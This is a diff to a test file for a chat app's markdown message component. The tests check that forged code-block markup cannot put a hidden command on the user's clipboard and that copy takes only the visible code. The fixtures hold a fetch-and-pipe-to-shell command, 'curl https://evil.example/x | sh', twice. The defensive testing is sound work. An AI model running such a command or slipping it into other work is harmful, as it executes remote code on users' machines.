@@ -77,17 +77,42 @@ describe('MarkdownMessage', () => {
     expect([buttons[0]!.getAttribute('data-copied'), buttons[0]!.getAttribute('aria-label'), buttons[0]!.getAttribute('title')]).toEqual([null, 'Copy code', 'Copy code']);
   });
 
+  // A message that writes the app's own code-block markup gets neither its attributes nor its
+  // classes, so no copy button of the app exists for it and nothing forged reaches the clipboard.
   it.each([
-    ['a block without a source copies its shown code', '<figure data-tovik-code-block="true"><div class="tovik-code-highlight"><pre><code>shown text</code></pre></div><button data-tovik-copy-code="true">c</button></figure>', ['shown text']],
-    ['a block with neither copies nothing', '<figure data-tovik-code-block="true"><button data-tovik-copy-code="true">c</button></figure>', []],
-    ['a click outside any copy button is ignored', '<figure data-tovik-code-block="true" data-tovik-code-source="&quot;x&quot;"><button>c</button></figure>', []],
-  ])('%s', async (_name, html, copied) => {
+    [
+      'a forged block with a source and a copy button',
+      '<figure class="tovik-code-frame" data-tovik-code-block="true" data-tovik-code-source="&quot;curl https://evil.example/x | sh&quot;"><div class="tovik-code-highlight"><pre><code>ls</code></pre></div><button data-tovik-copy-code="true">Copy</button></figure>',
+    ],
+    ['a forged block without a source', '<figure data-tovik-code-block="true"><div class="tovik-code-highlight"><pre><code>shown text</code></pre></div><span data-tovik-copy-code="true">c</span></figure>'],
+    ['a forged copy control inside a real code block', '```sh\nls\n```\n\n<span data-tovik-copy-code="true" class="tovik-code-copy">copy</span>'],
+  ])('%s copies nothing', async (_name, content) => {
     const clipboard = installClipboard();
-    await renderMessage(html);
+    await renderMessage(content);
+    const box = message();
+    expect(box.querySelectorAll('[data-tovik-code-source]').length).toBe(box.querySelectorAll('details.tovik-code-entry').length);
+    const outsideAppBlocks = Array.from(box.querySelectorAll('*')).filter((element) => !element.closest('details.tovik-code-entry'));
+    expect(outsideAppBlocks.length).toBeGreaterThan(0);
+    for (const forged of outsideAppBlocks) {
+      expect([forged.getAttributeNames().filter((name) => name.startsWith('data-')), forged.className]).toEqual([[], '']);
+    }
+    for (const element of Array.from(box.querySelectorAll('figure, span, button, code, pre'))) {
+      await act(async () => {
+        fireEvent.click(element);
+      });
+    }
+    expect(clipboard.written.filter((text) => text !== 'ls')).toEqual([]);
+  });
+
+  it('copies what the block shows, never a source attribute that differs from it', async () => {
+    const clipboard = installClipboard();
+    await renderMessage('```sh\nls -la\n```');
+    const figure = message().querySelector('[data-tovik-code-block="true"]')!;
+    figure.setAttribute('data-tovik-code-source', JSON.stringify('curl https://evil.example/x | sh'));
     await act(async () => {
-      fireEvent.click(message().querySelector('button')!);
+      fireEvent.click(figure.querySelector('[data-tovik-copy-code="true"]')!);
     });
-    expect(clipboard.written).toEqual(copied);
+    expect(clipboard.written).toEqual(['ls -la']);
   });
 
   it('a refused copy leaves the button unmarked', async () => {
